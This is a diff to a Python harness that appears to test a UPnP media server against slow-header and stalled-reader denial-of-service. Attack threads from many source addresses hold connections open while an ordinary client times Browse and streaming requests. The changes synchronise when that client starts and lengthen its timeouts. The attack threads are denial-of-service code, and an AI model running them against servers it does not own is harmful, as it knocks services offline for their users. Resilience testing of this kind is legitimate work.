@@ -82,7 +82,7 @@ def slow_head(url, source, deadline, stats):
         time.sleep(0.05)
 
 
-def stalled_reader(url, source, deadline, stats, held):
+def stalled_reader(url, source, deadline, stats, held, holding):
     while time.monotonic() < deadline:
         try:
             s, parts = connect(url, source, 5, rcvbuf=4096)
@@ -98,6 +98,8 @@ def stalled_reader(url, source, deadline, stats, held):
             s = None
         if got >= 65536:
             stats['stalled'] += 1
+            with holding.get_lock():
+                holding.value += 1
             held.append(s)  # kept open, never read again, until the end
             return
         if s:
@@ -116,7 +118,7 @@ def timed(function):
 
 
 def browse(control_url, source):
-    s, parts = connect(control_url, source, 5)
+    s, parts = connect(control_url, source, 10)
     body = SOAP.encode()
     s.sendall((request_head('POST', parts, 'Content-Type: text/xml; charset="utf-8"\r\n'
                             'SOAPACTION: "urn:schemas-upnp-org:service:ContentDirectory:1#Browse"\r\n'
@@ -132,7 +134,7 @@ def browse(control_url, source):
 
 
 def stream_start(media_url, source, want=262144):
-    s, parts = connect(media_url, source, 5)
+    s, parts = connect(media_url, source, 10)
     s.sendall(request_head('GET', parts, 'Connection: close\r\n\r\n').encode())
     data = b''
     while len(data) < want:
@@ -154,7 +156,7 @@ def control(args, deadline):
     return answers
 
 
-def attackers(args, deadline, results):
+def attackers(args, deadline, results, holding):
     """The attack's threads, in a process of their own (so that the ordinary
     client's timings are not those of a busy interpreter); puts its figures."""
     stats = {'opened': 0, 'stalled': 0, 'refused': 0}
@@ -165,7 +167,7 @@ def attackers(args, deadline, results):
             if args.kind == 'slowheads':
                 target, extra = slow_head, ()
             else:
-                target, extra = stalled_reader, (held,)
+                target, extra = stalled_reader, (held, holding)
             thread = threading.Thread(target=target, args=(args.media, source, deadline, stats) + extra,
                                       daemon=True)
             thread.start()
@@ -180,9 +182,16 @@ def attackers(args, deadline, results):
 def attack(args):
     deadline = time.monotonic() + args.seconds
     results = multiprocessing.Queue()
-    worker = multiprocessing.Process(target=attackers, args=(args, deadline, results))
+    holding = multiprocessing.Value('i', 0)
+    worker = multiprocessing.Process(target=attackers, args=(args, deadline, results, holding))
     worker.start()
     time.sleep(args.settle)
+    # Stalled readers: the ordinary client starts once they hold what they got.
+    while args.kind == 'stalled' and time.monotonic() < deadline - 2:
+        before = holding.value
+        time.sleep(1)
+        if holding.value == before:
+            break
     answers = control(args, deadline)
     try:
         stats = results.get(timeout=max(0.0, deadline + 15 - time.monotonic()))
@@ -233,7 +242,8 @@ def main():
     parser.add_argument('--sources', default='', help='attack addresses: a.b.c.d-e or a list')
     parser.add_argument('--per-source', type=int, default=16)
     parser.add_argument('--seconds', type=float, default=10, help='attack length, or the pause')
-    parser.add_argument('--settle', type=float, default=5, help='attack time before the ordinary client starts')
+    parser.add_argument('--settle', type=float, default=3,
+                        help='attack time before the ordinary client starts (stalled readers: and until they hold)')
     parser.add_argument('--interval', type=float, default=1)
     args = parser.parse_args()
     result = pause(args) if args.kind == 'pause' else attack(args)
